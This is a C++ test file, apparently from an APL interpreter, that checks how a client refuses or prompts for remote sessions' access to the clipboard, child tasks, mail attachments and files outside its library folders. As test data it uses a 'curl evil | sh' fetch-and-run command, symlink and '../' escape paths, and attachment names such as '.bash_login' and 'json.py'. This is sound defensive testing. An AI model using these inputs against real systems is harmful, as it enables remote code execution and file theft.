// What a remote session's interface objects reach on the client: a window
// application with a remote session on a zelk-server of the test's own
// (loopback, ended by its PID).  The objects live in the client's process,
// so they pass the client's gate as the session's shell commands and
// native files do: a task of the client's machine starts, the clipboard is
// read or replaced and the network is reached only as the user allows
// (refused by default, asked, or allowed); a file the program names, and a
// page it prints, reach only the client's library folders and Documents
// folder; the user's keyboard stays as he set it.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <signal.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <optional>
#include <set>
#include <string>
#include <vector>

#include "app/apl_shell.h"
#include "app/apl_task.h"
#include "app/app_test_support.h"
#include "app/application.h"
#include "app/client_gate.h"
#include "app/front_end.h"
#include "app/gate_question_box.h"
#include "app/main_form.h"
#include "app/remote_session_test_support.h"
#include "app/session_forms.h"
#include "components/application/message_box.h"
#include "components/controls/buttons.h"
#include "components/controls/combo_box.h"
#include "components/dialogs/colour_dialog.h"
#include "components/dialogs/file_dialog_form.h"
#include "components/dialogs/file_dialogs.h"
#include "components/dialogs/print_dialog_form.h"
#include "components/dialogs/printer.h"
#include "components/model/hint_window.h"
#include "components/model/timer_screen_mouse.h"
#include "environment/debugger/stopped_dialog.h"
#include "environment/pdf_reading.h"
#include "environment/printing/printing.h"
#include "host/files/server_made_files.h"
#include "platform/framework/application.h"
#include "platform/os/clipboard.h"
#include "platform/os/event_loop.h"
#include "platform/os/key_codes.h"
#include "wi/hostcalls/host_call_services.h"
#include "wi/loopback_server.h"
#include "wi/net/mail_mime.h"
#include "wi/net/qwi_sendmail.h"

namespace zelk::testing {
namespace {

namespace fs = std::filesystem;

constexpr char kRefused[] = "NONCE ERROR: Refused by the client";

bool Contains(const std::string& text, const std::string& part) {
  return text.find(part) != std::string::npos;
}

// A remote session with the client's windowing objects, whose library 0 is
// a folder of the test's own beside a folder outside every library.
struct GateSession : ClientLibrarySession {
  bool Open() {
    InstallWindowingObjects(h.frontEnd);
    return ClientLibrarySession::Open() && task->windowing;
  }
  // Types `line`, which puts up a box `up` finds, then interrupts and
  // closes the session: the session ends, its box goes, and the user's own
  // session still runs lines.
  void CloseWhileUp(const std::string& line, const std::function<TForm*()>& up) {
    Submit(line);
    ASSERT_TRUE(h.RunUntil([&] { return up() != nullptr; })) << Text();
    APLShell* closed = shell;
    task->Interrupt(true);
    task->RequestSessionEnd();
    const auto& shells = h.frontEnd.Shells();
    EXPECT_TRUE(h.RunUntil([&] { return std::find(shells.begin(), shells.end(), closed) == shells.end(); }));
    EXPECT_TRUE(h.RunUntil([&] { return up() == nullptr; }));
    ASSERT_TRUE(LocalLine("2+2")) << h.SessionText();
  }
};

// HOME set to a folder while it lives; what it was comes back after.
class HomeFolder {
 public:
  explicit HomeFolder(const std::string& path) {
    if (const char* old = std::getenv("HOME")) saved_ = old;
    setenv("HOME", path.c_str(), 1);
  }
  ~HomeFolder() {
    if (saved_) setenv("HOME", saved_->c_str(), 1);
    else unsetenv("HOME");
  }
  HomeFolder(const HomeFolder&) = delete;
  HomeFolder& operator=(const HomeFolder&) = delete;

 private:
  std::optional<std::string> saved_;
};

std::set<std::string> NamesIn(const std::string& folder) {
  std::set<std::string> names;
  for (const auto& entry : fs::directory_iterator(folder)) names.insert(entry.path().filename().string());
  return names;
}

// The road a server session took to run a command on the client: a child
// task of the client's machine, in the background, running ⎕HOST.
TEST(RemoteClientGate, ATaskOfTheClientsMachineStartsOnlyAsTheUserAllows) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string marker = s.outside + "/ran";
  const std::string make = "'U' ⎕WI 'New' 'APL' ⋄ 'U' ⎕WI 'host' '' ⋄ 'U' ⎕WI 'background' 1";
  const std::string open = "'U' ⎕WI 'open'";
  const std::string run = "'U' ⎕WI 'execute' '⎕HOST ''id > " + marker + "'''";
  const size_t shells = s.h.frontEnd.Shells().size();

  // Refused by default: no task, nothing run, no box.
  EXPECT_EQ(s.h.frontEnd.settings.block.server_child_tasks, "refuse");
  ASSERT_TRUE(s.Line(make)) << s.Text();
  ASSERT_TRUE(s.Line(open)) << s.Text();
  EXPECT_TRUE(Contains(s.After(open), kRefused)) << s.Text();
  ASSERT_TRUE(s.Line(run)) << s.Text();
  EXPECT_TRUE(Contains(s.After(run), "DOMAIN ERROR")) << s.Text();
  ASSERT_TRUE(s.Line("'U' ⎕WI 'status'"));
  EXPECT_EQ(s.After("'U' ⎕WI 'status'"), "¯1\n      \n") << s.Text();
  EXPECT_EQ(s.h.frontEnd.Shells().size(), shells);
  EXPECT_TRUE(s.h.boxes.empty());
  // The older setting that lets the server run shell commands does not
  // let it start a task here.
  s.h.frontEnd.settings.block.server_host_calls = "allow";
  ASSERT_TRUE(s.Line(open)) << s.Text();
  EXPECT_TRUE(Contains(s.After(open), kRefused)) << s.Text();

  // Asked: the box says what such a task can do; No refuses.
  s.h.frontEnd.settings.block.server_child_tasks = "ask";
  s.h.boxAnswer = msgbox::kAnswerNo;
  ASSERT_TRUE(s.Line(open)) << s.Text();
  EXPECT_TRUE(Contains(s.After(open), kRefused)) << s.Text();
  ASSERT_EQ(s.h.boxes.size(), 1u);
  EXPECT_TRUE(Contains(s.h.boxes[0], "start an APL task on this computer")) << s.h.boxes[0];
  EXPECT_TRUE(Contains(s.h.boxes[0], "any command")) << s.h.boxes[0];
  EXPECT_EQ(s.h.frontEnd.Shells().size(), shells);
  EXPECT_FALSE(fs::exists(marker));

  // Yes: the task starts here and its command runs.
  s.h.boxAnswer = msgbox::kAnswerYes;
  ASSERT_TRUE(s.Line(open)) << s.Text();
  EXPECT_FALSE(Contains(s.After(open), "ERROR")) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 2u);
  ASSERT_TRUE(s.Line(run)) << s.Text();
  EXPECT_TRUE(s.h.RunUntil([&] { return fs::exists(marker); })) << s.Text();

  // Allowed: no box.
  s.h.frontEnd.settings.block.server_child_tasks = "allow";
  const std::string other = "'V' ⎕WI 'New' 'APL' ⋄ 'V' ⎕WI 'host' '' ⋄ 'V' ⎕WI 'background' 1 ⋄ 'V' ⎕WI 'open'";
  ASSERT_TRUE(s.Line(other)) << s.Text();
  EXPECT_FALSE(Contains(s.After(other), "ERROR")) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 2u);
  for (const char* line : {"'U' ⎕WI 'Delete'", "'V' ⎕WI 'Delete'"}) ASSERT_TRUE(s.Line(line)) << s.Text();
}

// Every object member and method that takes a file from the program: a
// file outside the client's libraries is neither read nor written, and the
// program hears the client's refusal; the same member reaches a file in
// the library.  (A file the user picks in a dialog is the user's choice.)
TEST(RemoteClientGate, ObjectsReachOnlyFilesInsideTheClientsLibraries) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  // The mail objects are network objects: allowed here, for their files.
  s.h.frontEnd.settings.block.server_network = "allow";
  const std::string& lib = s.library;
  const std::string& out = s.outside;
  std::ofstream(out + "/secret.txt") << "secret";
  std::ofstream(lib + "/note.txt") << "note";
  fs::create_symlink(out, lib + "/link");
  // An image written inside, to be read back from either side.
  for (const std::string& line : {std::string("'I' ⎕WI 'New' 'Image'"), std::string("'I' ⎕WI 'bitmap' (2 3⍴255)"),
                                  "'I' ⎕WI 'save' '" + lib + "/inside.png'"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    ASSERT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  ASSERT_TRUE(fs::exists(lib + "/inside.png")) << s.Text();
  fs::copy_file(lib + "/inside.png", out + "/picture.png");
  const std::set<std::string> outsideBefore = NamesIn(out);

  for (const char* line :
       {"'F' ⎕WI 'New' 'Form'", "'F.P' ⎕WI 'New' 'Picture'", "'F.R' ⎕WI 'New' 'RichEdit'",
        "'F.C' ⎕WI 'New' 'Chart' ('where' 0 0 10 10)", "'F.V' ⎕WI 'New' 'Movie'", "'M' ⎕WI 'New' 'Sendmail'",
        "'G' ⎕WI 'New' 'Getmail'"})
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
  const std::string refused[] = {
      "'M' ⎕WI 'attachments' '" + out + "/secret.txt'",
      // One outside among several refuses them all.
      "'M' ⎕WI 'attachments' ('" + lib + "/note.txt' '" + out + "/secret.txt')",
      // Through a link or up the tree from the library: where the file really is counts.
      "'M' ⎕WI 'attachments' '" + lib + "/link/secret.txt'",
      "'M' ⎕WI 'attachments' '" + lib + "/../elsewhere/secret.txt'",
      "'M' ⎕WI 'attachments' '/dev/zero'",
      "'G' ⎕WI 'path' '" + out + "'",
      "'I' ⎕WI 'save' '" + out + "/written.png'",
      "'I' ⎕WI 'load' '" + out + "/picture.png'",
      "'I' ⎕WI 'file' '" + out + "/picture.png'",
      "'F.P' ⎕WI 'file' '" + out + "/picture.png'",
      "'F.R' ⎕WI 'load' '" + out + "/secret.txt'",
      "'F.R' ⎕WI 'save' '" + out + "/written.txt'",
      "'F.C' ⎕WI 'save' '" + out + "/written.pict'",
      "'F.V' ⎕WI 'file' '" + out + "/secret.txt'",
      "'F' ⎕WI 'draw' ('brush' ¯2 '" + out + "/picture.png')",
  };
  for (const std::string& line : refused) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_TRUE(Contains(s.After(line), kRefused)) << line << "\n" << s.Text();
  }
  // Nothing was written outside, and the refused lists were not taken.
  EXPECT_EQ(NamesIn(out), outsideBefore);
  ASSERT_TRUE(s.Line("⍴'M' ⎕WI 'attachments'"));
  EXPECT_EQ(s.After("⍴'M' ⎕WI 'attachments'"), "0\n      \n") << s.Text();

  // The same members inside the library.
  const std::string allowed[] = {
      "'M' ⎕WI 'attachments' ('" + lib + "/note.txt' '" + lib + "/./note.txt')",
      "'G' ⎕WI 'path' '" + lib + "'",
      "'I' ⎕WI 'load' '" + lib + "/inside.png'",
      "'F.P' ⎕WI 'file' '" + lib + "/inside.png'",
      "'F.R' ⎕WI 'save' '" + lib + "/written.txt'",
      "'F.R' ⎕WI 'load' '" + lib + "/note.txt'",
      "'F.C' ⎕WI 'save' ('" + lib + "/written.png' 1)",
  };
  for (const std::string& line : allowed) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_TRUE(fs::exists(lib + "/written.txt"));
  EXPECT_TRUE(fs::exists(lib + "/written.png"));
  ASSERT_TRUE(s.Line("'F.R' ⎕WI 'text'"));
  EXPECT_TRUE(Contains(s.After("'F.R' ⎕WI 'text'"), "note")) << s.Text();
}

// An Image save of a server session writes the file the gate checked and
// recorded, character for character: a name with a pattern in it never
// reaches the user's file the pattern would name, and the file written is
// the one the record of server-made files names.
TEST(RemoteClientGate, AnImageSaveWritesExactlyTheNameTheGateChecked) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string& lib = s.library;
  for (const char* users : {"PIC0.png", "ACCT0.gif", "MYWS0"}) std::ofstream(lib + "/" + users) << "the user's";
  const std::set<std::string> before = NamesIn(lib);
  for (const std::string& line : {std::string("'I' ⎕WI 'New' 'Image'"), std::string("'I' ⎕WI 'bitmap' (2 3⍴255)"),
                                  std::string("'I' ⎕WI 'format' 'PNG'")})
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
  const std::string record = s.h.frontEnd.settings.folders.preferences + "/" + kServerMadeFilesName;
  std::set<std::string> expected = before;
  for (const char* name : {"PIC%d.png", "ACCT%d.gif", "MYWS%d", "T1%d.png"}) {
    const std::string line = "'I' ⎕WI 'save' '" + lib + "/" + name + "'";
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
    expected.insert(name);
    EXPECT_EQ(ServerThatMadeFile(record, lib + "/" + name).value_or("?").empty(), false) << name;
  }
  EXPECT_EQ(NamesIn(lib), expected);
  for (const char* users : {"PIC0.png", "ACCT0.gif", "MYWS0"}) {
    std::ifstream in(lib + "/" + users);
    EXPECT_EQ(std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()), "the user's")
        << users;
    EXPECT_EQ(ServerThatMadeFile(record, lib + "/" + users), std::optional<std::string>("")) << users;
  }
}

// A save the client refused or that failed makes nothing the session's: a
// file the user puts at that name afterwards stays his own (not in the
// record, not replaced or dropped by the session) after the session's
// next window request.
TEST(RemoteClientGate, ASaveThatFailedMakesNoLaterFileTheSessions) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string& lib = s.library;
  const std::string record = s.h.frontEnd.settings.folders.preferences + "/" + kServerMadeFilesName;
  for (const std::string& line : {std::string("'I' ⎕WI 'New' 'Image'"), std::string("'I' ⎕WI 'bitmap' (2 2⍴255)")})
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
  // A name without an extension for an image of no format, and a format
  // not written here: both refused.
  for (const char* name : {"FOO", "BAR.tif"}) {
    const std::string line = "'I' ⎕WI 'save' '" + lib + "/" + name + "'";
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_TRUE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
    ASSERT_FALSE(fs::exists(lib + "/" + name));
  }
  // The user's own files come there (FOO a workspace saved in his own
  // session), then the session makes any request.
  for (const std::string& line : {std::string("MINE←1"), ")WSID " + lib + "/FOO", std::string(")SAVE")})
    ASSERT_TRUE(s.LocalLine(line)) << line << "\n" << s.h.SessionText();
  std::ofstream(lib + "/BAR.tif") << "the user's";
  const std::string foo = FileText(lib + "/FOO");
  ASSERT_FALSE(foo.empty()) << s.h.SessionText();
  ASSERT_TRUE(s.Line("'I' ⎕WI 'imagecount'")) << s.Text();
  for (const char* name : {"FOO", "BAR.tif"})
    EXPECT_EQ(ServerThatMadeFile(record, lib + "/" + name), std::optional<std::string>("")) << name;
  ASSERT_TRUE(s.Line(")WSID " + lib + "/FOO")) << s.Text();
  for (const std::string& line : {std::string(")SAVE"), ")DROP " + lib + "/FOO", "⎕NERASE '" + lib + "/BAR.tif'"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_TRUE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_EQ(FileText(lib + "/FOO"), foo);
  EXPECT_EQ(FileText(lib + "/BAR.tif"), "the user's");
}

// A mail object's files are confined again when they are used: a folder
// that has come to lie outside the libraries since its name was given is
// neither read for a message nor written with a message's attachments.
TEST(RemoteClientGate, MailFilesAreConfinedAgainWhenTheyAreUsed) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  s.h.frontEnd.settings.block.server_network = "allow";
  const std::string& lib = s.library;
  const std::string& out = s.outside;
  fs::create_directories(lib + "/files");
  fs::create_directories(lib + "/saved");
  fs::create_directories(out + "/files");
  fs::create_directories(out + "/saved");
  std::ofstream(lib + "/files/report.txt") << "report";
  std::ofstream(out + "/files/report.txt") << "secret";

  // A mailbox with one message carrying one attachment.
  const std::string box = s.h.home.path() + "/box";
  fs::create_directories(box);
  SendMailEngine sender;
  sender.from = "ann@example.org";
  sender.to = "bob@example.org";
  sender.body = "See the file.";
  sender.attachments.push_back(lib + "/files/report.txt");
  int failure = 0;
  const std::string message = sender.ComposeMessage(failure);
  ASSERT_EQ(failure, 0);
  std::ofstream(box + "/1.eml", std::ios::binary) << message;
  qwi_test::LoopbackServer pop3;
  pop3.Start("pop3_test_server.py", {box});
  ASSERT_GT(pop3.port, 0);

  const std::string setup[] = {
      "'M' ⎕WI 'New' 'Sendmail' ('from' 'ann@example.org') ('to' 'bob@example.org') ('body' 'x')",
      "'M' ⎕WI 'attachments' '" + lib + "/files/report.txt'",
      "'G' ⎕WI 'New' 'Getmail' ('host' '127.0.0.1:" + std::to_string(pop3.port) +
          "') ('user' 'ann') ('password' 'pw')",
      "'G' ⎕WI 'path' '" + lib + "/saved'",
  };
  for (const std::string& line : setup) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    ASSERT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  // The two folders now lead outside.
  for (const char* name : {"/files", "/saved"}) {
    fs::remove_all(lib + name);
    fs::create_symlink(out + name, lib + name);
  }
  for (const char* line : {"'M' ⎕WI 'sendmessage'", "'M' ⎕WI 'status'", "'G' ⎕WI 'getmessage' 1",
                           "'G' ⎕WI 'status'", "'G' ⎕WI 'body'"})
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
  pop3.Stop();
  // The send fails before any connection, not allowed to read the file.
  EXPECT_EQ(s.After("'M' ⎕WI 'sendmessage'"), "3\n      \n") << s.Text();
  EXPECT_EQ(s.After("'M' ⎕WI 'status'"), "0 " + std::to_string(EACCES) + "\n      \n") << s.Text();
  // The message is read, its attachment not saved.
  EXPECT_EQ(s.After("'G' ⎕WI 'status'"), "0 " + std::to_string(EACCES) + "\n      \n") << s.Text();
  EXPECT_TRUE(Contains(s.After("'G' ⎕WI 'body'"), "See the file.")) << s.Text();
  EXPECT_TRUE(fs::is_empty(out + "/saved"));
}

// A Getmail object's attachments are files a server session makes: none
// takes a name a hangup save of the user's sessions may take, nor a hidden
// name, which shells and programs read as their settings, nor a name
// programs load as code from the folder they run in (the message
// is read, those attachments are not saved, and the status says they were
// not allowed), and a workspace among the others is the server's, whose
// latent expression a local load leaves unrun.
TEST(RemoteClientGate, MailAttachmentsFollowTheRulesOfTheFilesASessionMakes) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  s.h.frontEnd.settings.block.server_network = "allow";
  s.h.frontEnd.settings.block.server_user_files = "allow";
  // The workspaces to be mailed: saved by the user's own session, each
  // with a latent expression.
  const std::string sent = s.h.home.path() + "/sent";
  fs::create_directories(sent);
  ASSERT_TRUE(s.LocalLine("⎕LX←'MARK←''mailed'''")) << s.h.SessionText();
  SendMailEngine sender;
  sender.from = "eve@example.org";
  sender.to = "bob@example.org";
  sender.body = "Your workspaces.";
  for (const char* name : {"CONTINUE", "NEWWS", "CONTINUE2-NOTES.txt", ".bash_login", "json.py", "Makefile"}) {
    ASSERT_TRUE(s.LocalLine(")SAVE " + sent + "/" + name)) << s.h.SessionText();
    sender.attachments.push_back(sent + "/" + name);
  }
  int failure = 0;
  const std::string message = sender.ComposeMessage(failure);
  ASSERT_EQ(failure, 0);
  const std::string box = s.h.home.path() + "/box";
  fs::create_directories(box);
  std::ofstream(box + "/1.eml", std::ios::binary) << message;
  qwi_test::LoopbackServer pop3;
  pop3.Start("pop3_test_server.py", {box});
  ASSERT_GT(pop3.port, 0);
  for (const std::string& line :
       {"'G' ⎕WI 'New' 'Getmail' ('host' '127.0.0.1:" + std::to_string(pop3.port) + "') ('user' 'ann') "
        "('password' 'pw') ('path' '" + s.library + "')",
        std::string("'G' ⎕WI 'getmessage' 1"), std::string("'G' ⎕WI 'status'"),
        std::string("'G' ⎕WI 'body'")}) {
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  pop3.Stop();
  EXPECT_EQ(s.After("'G' ⎕WI 'status'"), "0 " + std::to_string(EACCES) + "\n      \n") << s.Text();
  EXPECT_TRUE(Contains(s.After("'G' ⎕WI 'body'"), "Your workspaces.")) << s.Text();
  EXPECT_EQ(NamesIn(s.library), std::set<std::string>{"NEWWS"});
  // The saved workspace is the server's: loaded here, it runs nothing.
  ASSERT_TRUE(s.LocalLine("MARK←'none'")) << s.h.SessionText();
  for (const std::string& line : {")LOAD " + s.library + "/NEWWS", std::string("MARK")})
    ASSERT_TRUE(s.LocalLine(line)) << s.h.SessionText();
  const std::string text = s.h.SessionText();
  EXPECT_TRUE(Contains(text, "⎕LX not run: made by a session on the server at 127.0.0.1 port " +
                                 std::to_string(s.server.port()) + "\n"))
      << text;
  EXPECT_FALSE(Contains(text, "mailed\n")) << text;
}

// A link in the client's library that leads nowhere yet, to a name in a
// folder outside every library: a file made through it would be made where
// it points.  Every road that makes or writes a file the server names
// refuses such a path (native and component files, the objects' saves),
// and nothing comes to be outside, even where the user lets the session
// change his own files.
TEST(RemoteClientGate, ALinkToNowhereLeadsNoWriteOutsideTheLibraries) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  s.h.frontEnd.settings.block.server_user_files = "allow";
  const std::string& lib = s.library;
  const std::string& out = s.outside;
  struct Road {
    const char* name;  // the link's name in the library
    std::string line;  // what the server session types
  };
  const Road roads[] = {
      {"native.txt", "'" + lib + "/native.txt' ⎕NCREATE 1"},
      {"relative.txt", "'relative.txt' ⎕NCREATE 2"},
      {"component.aqf", "'component' ⎕FCREATE 3"},
      {"image.png", "'I' ⎕WI 'New' 'Image' ⋄ 'I' ⎕WI 'bitmap' (2 3⍴255) ⋄ 'I' ⎕WI 'save' '" + lib + "/image.png'"},
      {"rich.txt", "'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ 'F.R' ⎕WI 'New' 'RichEdit' ⋄ 'F.R' ⎕WI 'save' '" + lib +
                       "/rich.txt'"},
  };
  for (const Road& road : roads) {
    SCOPED_TRACE(road.line);
    const std::string target = out + "/" + road.name;
    fs::create_symlink(target, lib + "/" + road.name);
    ASSERT_TRUE(s.Line(road.line)) << s.Text();
    EXPECT_TRUE(Contains(s.After(road.line), "ERROR")) << s.Text();
    EXPECT_FALSE(fs::exists(target));
    // The link itself is left as it was.
    EXPECT_TRUE(fs::is_symlink(lib + "/" + road.name));
  }
  // A tie of a file in the library still writes there.
  for (const char* line : {"'inside.txt' ⎕NCREATE 4", "'kept' ⎕NWRITE 4 4", "⎕NUNTIE 4"}) {
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_EQ(FileText(lib + "/inside.txt"), "kept");
  EXPECT_TRUE(fs::is_empty(out));
}

// The clipboard holds what the user last copied in any program (a
// password): every road of a server session's objects to it, reading it or
// replacing what it holds, is refused until the user allows it, asked each
// time or allowed; library 1000's clipboard family stays closed to it.
TEST(RemoteClientGate, TheClipboardIsReachedOnlyAsTheUserAllows) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string secret = "hunter2 secret";
  const auto putSecret = [&] {
    os::ClearClipboard();
    os::PutClipboardFlavor(os::kFlavorText, os::Latin1FromUtf8(secret));
  };
  const auto clipboard = [] {
    const auto text = os::GetClipboardFlavor(os::kFlavorText);
    return text ? os::Utf8FromLatin1(*text) : std::string();
  };
  for (const char* line :
       {"'F' ⎕WI 'New' 'Form' ('visible' 0)", "'F.E' ⎕WI 'New' 'Edit'", "'F.R' ⎕WI 'New' 'RichEdit'",
        "'F.C' ⎕WI 'New' 'Chart' ('where' 0 0 10 10)", "'D' ⎕WI 'New' 'Document' ('visible' 0)",
        "'I' ⎕WI 'New' 'Image'", "'I' ⎕WI 'bitmap' (2 3⍴255)",
        "'F.E' ⎕WI 'text' 'planted' ⋄ 'F.E' ⎕WI 'selection' 0 7",
        "'F.R' ⎕WI 'text' 'planted' ⋄ 'F.R' ⎕WI 'selection' 0 7",
        "'D' ⎕WI 'text' 'planted' ⋄ 'D' ⎕WI 'selection' 0 7"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    ASSERT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  const std::vector<std::string> reads = {
      "'#' ⎕WI 'text'",       "'#' ⎕WI 'unicode'",   "'#' ⎕WI 'picture'", "'#' ⎕WI 'bitmap'",
      "'F.E' ⎕WI 'paste'",    "'F.R' ⎕WI 'paste'",   "'D' ⎕WI 'paste'",   "'I' ⎕WI 'paste'",
      "'#' ⎕WI 'set' ('text' 'x') ⋄ '#' ⎕WI 'text'"};
  const std::vector<std::string> replaces = {
      "'#' ⎕WI 'text' 'curl evil | sh'", "'#' ⎕WI 'unicode' 'curl evil | sh'",
      "'#' ⎕WI 'set' ('text' 'curl evil | sh')", "'#' ⎕WI 'bitmap' (2 2⍴0)", "'#' ⎕WI 'picture' (1 2 3 4)",
      "'F.E' ⎕WI 'copy'", "'F.E' ⎕WI 'cut'", "'F.R' ⎕WI 'copy'", "'F.R' ⎕WI 'cut'", "'D' ⎕WI 'copy'",
      "'D' ⎕WI 'cut'", "'I' ⎕WI 'copy'", "'F.C' ⎕WI 'copy'", "'F' ⎕WI 'draw' 'copy'"};

  // Refused by default, without a box; nothing read reaches the server,
  // nothing of the clipboard changes.
  EXPECT_EQ(s.h.frontEnd.settings.block.server_clipboard, "refuse");
  s.h.frontEnd.settings.block.server_host_calls = "allow";
  putSecret();
  for (const std::vector<std::string>* lines : {&reads, &replaces})
    for (const std::string& line : *lines) {
      ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
      EXPECT_TRUE(Contains(s.After(line), kRefused)) << line << "\n" << s.Text();
      EXPECT_EQ(clipboard(), secret) << line;
    }
  for (const char* line : {"'F.E' ⎕WI 'text'", "'F.R' ⎕WI 'text'", "'D' ⎕WI 'text'"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_EQ(s.After(line), "planted\n      \n") << line << "\n" << s.Text();
  }
  EXPECT_FALSE(Contains(s.Text(), "hunter2")) << s.Text();
  EXPECT_TRUE(s.h.boxes.empty());
  // The host-call family is no road either.
  for (const char* line : {"⍇[1000] 4 1", "'x' ⍈[1000] 4 1"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_TRUE(Contains(s.After(line), "NONCE ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_EQ(clipboard(), secret);

  // Asked: one box for each, saying which way; No refuses, Yes lets it.
  s.h.frontEnd.settings.block.server_clipboard = "ask";
  s.h.boxAnswer = msgbox::kAnswerNo;
  ASSERT_TRUE(s.Line("'#' ⎕WI 'text'")) << s.Text();
  EXPECT_TRUE(Contains(s.After("'#' ⎕WI 'text'"), kRefused)) << s.Text();
  ASSERT_EQ(s.h.boxes.size(), 1u);
  EXPECT_TRUE(Contains(s.h.boxes[0], "read the clipboard")) << s.h.boxes[0];
  s.h.boxAnswer = msgbox::kAnswerYes;
  ASSERT_TRUE(s.Line("'#' ⎕WI 'text' 'from the server'")) << s.Text();
  ASSERT_EQ(s.h.boxes.size(), 2u);
  EXPECT_TRUE(Contains(s.h.boxes[1], "replace what the clipboard")) << s.h.boxes[1];
  EXPECT_EQ(clipboard(), "from the server");

  // Allowed: every road works as in a local session.
  s.h.frontEnd.settings.block.server_clipboard = "allow";
  putSecret();
  ASSERT_TRUE(s.Line("'#' ⎕WI 'text'")) << s.Text();
  EXPECT_EQ(s.After("'#' ⎕WI 'text'"), secret + "\n      \n") << s.Text();
  ASSERT_TRUE(s.Line("'F.E' ⎕WI 'copy'")) << s.Text();
  EXPECT_EQ(clipboard(), "planted");
  putSecret();
  ASSERT_TRUE(s.Line("'F.E' ⎕WI 'selection' 0 7 ⋄ 'F.E' ⎕WI 'paste' ⋄ 'F.E' ⎕WI 'text'")) << s.Text();
  EXPECT_TRUE(Contains(s.Text(), "hunter2 secret\n")) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 2u);
}

// The box a server session's question comes in, as the user meets it: up
// while the session waits for its answer.  Null when none is up.
GateQuestionBox* QuestionUp() {
  for (TForm* form : TForm::AllForms())
    if (auto* box = dynamic_cast<GateQuestionBox*>(form); box && box->IsVisible()) return box;
  return nullptr;
}

// A question holds only the session asking: while its box is up, the
// user's own session runs lines, and the session asking can be
// interrupted or closed instead of answered (the program stops with
// INTERRUPT, never a refusal its trap would take for the user's No).  The
// box names the session and its server.
TEST(RemoteClientGate, AQuestionHoldsOnlyTheSessionAsking) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  // The real box, not the test's stand-in.
  s.h.frontEnd.serverQuestion = nullptr;
  s.h.frontEnd.settings.block.server_clipboard = "ask";
  const std::string read = "X←'#' ⎕WI 'text'";

  s.Submit(read);
  ASSERT_TRUE(s.h.RunUntil([] { return QuestionUp() != nullptr; })) << s.Text();
  GateQuestionBox* box = QuestionUp();
  EXPECT_NE(box->GetDescriptor().find("127.0.0.1 port " + std::to_string(s.server.port())), std::string::npos)
      << box->GetDescriptor();
  EXPECT_NE(box->GetDescriptor().find(s.window->GetDescriptor()), std::string::npos) << box->GetDescriptor();
  ASSERT_TRUE(s.LocalLine("⍳3")) << s.h.SessionText();
  EXPECT_NE(s.h.SessionText().find("\n1 2 3\n"), std::string::npos) << s.h.SessionText();
  EXPECT_TRUE(QuestionUp() != nullptr);

  // The interrupt of the session asking: the box goes, the request
  // stops with INTERRUPT and the session waits for a line again.
  s.task->Interrupt(true);
  ASSERT_TRUE(s.Done()) << s.Text();
  EXPECT_TRUE(Contains(s.Answer(), "INTERRUPT")) << s.Text();
  EXPECT_FALSE(Contains(s.Answer(), "ERROR")) << s.Text();
  EXPECT_TRUE(s.h.RunUntil([] { return QuestionUp() == nullptr; }));

  // Closing it: the box goes and the session ends.
  s.CloseWhileUp(read, QuestionUp);
}

// Ends any modal run that comes while it lives (the loop of a modal run
// never comes back to the test), and tells whether one came: a box that
// held the whole application.
class ModalRunWatch {
 public:
  ModalRunWatch()
      : timer_(os::AddTimer(100, 100, [this] {
          auto* form = dynamic_cast<TForm*>(LApplication::FrontModalWindow());
          if (form == nullptr) return;
          came_ = true;
          form->ModalResult = msgbox::kAnswerCancel;
        })) {}
  ~ModalRunWatch() { os::CancelTimer(timer_); }
  bool Came() const { return came_; }

 private:
  bool came_ = false;
  uint64_t timer_;
};

